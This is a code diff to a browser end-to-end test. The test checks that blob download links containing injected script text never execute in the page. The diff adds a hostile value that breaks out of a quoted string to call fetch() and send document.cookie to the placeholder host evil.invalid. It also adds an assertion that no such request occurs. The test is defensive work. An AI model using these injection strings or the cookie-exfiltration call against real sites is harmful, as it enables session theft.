@@ -134,7 +134,12 @@ test('a file that the server sends as an attachment is downloaded, and the page 
 test('a blob address that holds script text is only data: nothing of it runs in the page', async ({ page, preview }) => {
   const site = await openDownloads(page, preview.url);
   const origin = new URL(preview.site).origin;
+  const asked: string[] = [];
+  page.on('request', (request) => {
+    if (request.url().startsWith('http://evil.invalid')) asked.push(request.url());
+  });
   const hostile = [
+    `blob:${origin}/x';fetch('http://evil.invalid/?c='+document.cookie);//`,
     `blob:${origin}/x';document.documentElement.dataset.ran='single';//`,
     `blob:${origin}/x";document.documentElement.dataset.ran='double';//`,
     `blob:${origin}/x\\';document.documentElement.dataset.ran='backslash';//`,
@@ -148,7 +153,8 @@ test('a blob address that holds script text is only data: nothing of it runs in 
       link.download = '';
       link.id = `hostile-${index}`;
       link.textContent = `hostile ${index}`;
-      body.append(link);
+      // At the top, clear of the banner below the page.
+      body.prepend(link);
     }
   }, hostile);
   for (let index = 0; index < hostile.length; index++) await site.locator(`#hostile-${index}`).click();
@@ -156,6 +162,7 @@ test('a blob address that holds script text is only data: nothing of it runs in 
   await site.getByRole('link', { name: 'Open that PDF' }).click();
   await expect.poll(() => savedFiles(page).then((files) => files.length)).toBe(1);
   expect(await site.locator('html').getAttribute('data-ran')).toBeNull();
+  expect(asked).toEqual([]);
   await expect(page.getByTestId('home-screen')).toBeVisible();
 });
 
